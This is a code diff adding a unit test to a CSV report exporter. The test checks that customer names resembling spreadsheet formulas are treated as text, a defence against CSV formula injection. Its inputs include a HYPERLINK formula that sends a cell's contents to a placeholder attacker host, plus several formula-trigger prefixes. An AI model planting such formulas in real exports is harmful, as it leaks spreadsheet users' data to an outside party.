@@ -1,4 +1,5 @@
 import { parse } from 'csv-parse/sync';
+import { openCsvAsSheet } from '@qelvo/core/test-support';
 import { describe, expect, it } from 'vitest';
 import { reportCsv } from './report-csv.ts';
 import type { ReportRow } from './report-types.ts';
@@ -22,5 +23,17 @@ describe('report CSV', () => {
       ['A:1', 'Line\nbreak', '10.50'],
       ['A:1', 'Śrī ₹', '0.30'],
     ]);
+  });
+
+  it('writes customers that look like formulas so a spreadsheet opens them as text', () => {
+    const names = ['=HYPERLINK("http://evil.example/?"&A2,"Go")', '+1+1', '-A1', '@x', '\r=1'];
+    const rows = names.map((name) => row({ Customer: name, 'Grand Total': -5 }));
+    const sheet = openCsvAsSheet(reportCsv(['Customer', 'Grand Total'], rows));
+    expect(sheet.slice(1)).toEqual(
+      names.map((name) => [
+        { kind: 'text', text: name },
+        { kind: 'number', value: -5 },
+      ]),
+    );
   });
 });
